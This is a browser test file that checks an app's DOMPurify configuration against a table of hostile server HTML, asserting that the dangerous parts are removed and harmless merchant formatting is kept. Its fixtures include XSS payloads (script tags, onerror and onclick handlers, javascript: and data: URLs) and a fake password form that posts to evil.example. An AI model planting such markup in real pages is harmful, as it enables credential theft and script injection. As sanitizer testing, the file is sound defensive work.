// The one sanitizer's rules against hostile server HTML, in a real browser: the DOM it walks
// must be the browser's own (the unit tests' DOM loses its place when nodes are removed).
import { fileURLToPath } from 'node:url'
import { test, expect } from './fixtures'
import { SANITIZE_CONFIG } from '../src/utils/sanitize.ts'

const PURIFY = fileURLToPath(new URL('../node_modules/dompurify/dist/purify.min.js', import.meta.url))

type Row = {
  name: string
  html: string
  /** what must be gone */
  gone: RegExp[]
  /** what must stay, as the sanitized markup writes it */
  kept?: string[]
}

const TABLE: Row[] = [
  {
    name: 'a style sheet that would outline the whole app',
    html: '<style>body{outline:9px solid red}</style><p>Cotton shirt</p>',
    gone: [/<style/i, /outline/],
    kept: ['<p>Cotton shirt</p>'],
  },
  {
    name: 'a style sheet inside a picture',
    html: '<svg><style>*{display:none}</style><rect width="10" height="10"/></svg><p>after</p>',
    gone: [/<style/i, /display:none/, /<svg/i],
    kept: ['<p>after</p>'],
  },
  {
    name: 'a form asking for the password',
    html: '<form action="https://evil.example/steal" method="post"><fieldset><legend>Sign in</legend><label for="pw">Password</label>'
      + '<input id="pw" type="password" name="pw"><button type="submit" formaction="https://evil.example/b">Log in</button></fieldset></form><p>after</p>',
    gone: [/<form/i, /<input/i, /<button/i, /<label/i, /<fieldset/i, /<legend/i, /evil\.example/, /type="password"/],
    kept: ['<p>after</p>'],
  },
  {
    name: 'choices and fields, with their values',
    html: '<select name="s"><optgroup label="g"><option>card number</option></optgroup></select><textarea>cvv 123</textarea>'
      + '<input list="l"><datalist id="l"><option value="x">x</option></datalist><output>o</output><p>after</p>',
    gone: [/<select/i, /<option/i, /<textarea/i, /<datalist/i, /<output/i, /card number/, /cvv/],
    kept: ['<p>after</p>'],
  },
  {
    name: 'script, handlers and script addresses',
    html: '<script>alert(1)</script><img src="x.png" onerror="alert(1)"><a href="javascript:alert(1)">a</a>'
      + '<a href="data:text/html,<script>alert(1)</script>">d</a><p onclick="alert(1)">p</p>',
    gone: [/<script/i, /onerror/i, /onclick/i, /javascript:/i, /data:text/i],
    kept: ['<img src="x.png">', '<p>p</p>'],
  },
  {
    name: 'outside style sheets, a refresh, a base address and frames',
    html: '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example">'
      + '<base href="https://evil.example/"><iframe src="https://evil.example/"></iframe><object data="https://evil.example/o"></object>'
      + '<embed src="https://evil.example/e"><p>after</p>',
    gone: [/<link/i, /<meta/i, /<base/i, /<iframe/i, /<object/i, /<embed/i, /evil\.example/],
    kept: ['<p>after</p>'],
  },
  {
    name: 'a popover that would be shown above every box',
    html: '<div popover="manual" id="ad">top layer</div>',
    gone: [/popover/i],
    kept: ['top layer'],
  },
  {
    name: 'merchants\' own formatting',
    html: '<p style="color: rgb(204, 0, 0); text-align: center">Red <b>bold</b></p><img loading="lazy" src="a.png" alt="a">'
      + '<a href="https://news.example/a">news</a><div style="position: fixed; inset: 0px; z-index: 99999">cover</div>',
    gone: [],
    kept: [
      '<p style="color: rgb(204, 0, 0); text-align: center">Red <b>bold</b></p>',
      '<img loading="lazy" src="a.png" alt="a">',
      '<a href="https://news.example/a">news</a>',
      // kept: the rich-text box holds what it positions
      '<div style="position: fixed; inset: 0px; z-index: 99999">cover</div>',
    ],
  },
]

test.describe('the sanitizer in the browser', () => {
  test.beforeEach(async ({ page }) => {
    await page.setContent('<!doctype html><html><body></body></html>')
    await page.addScriptTag({ path: PURIFY })
  })

  for (const row of TABLE) {
    test(row.name, async ({ page }) => {
      const out = await page.evaluate(([html, config]) => {
        const w = window as unknown as { DOMPurify: { sanitize(h: string, c: unknown): string } }
        return w.DOMPurify.sanitize(html, config)
      }, [row.html, { ...SANITIZE_CONFIG }] as const)
      for (const re of row.gone) expect(out, `${re} in ${out}`).not.toMatch(re)
      for (const k of row.kept ?? []) expect(out).toContain(k)
    })
  }
})
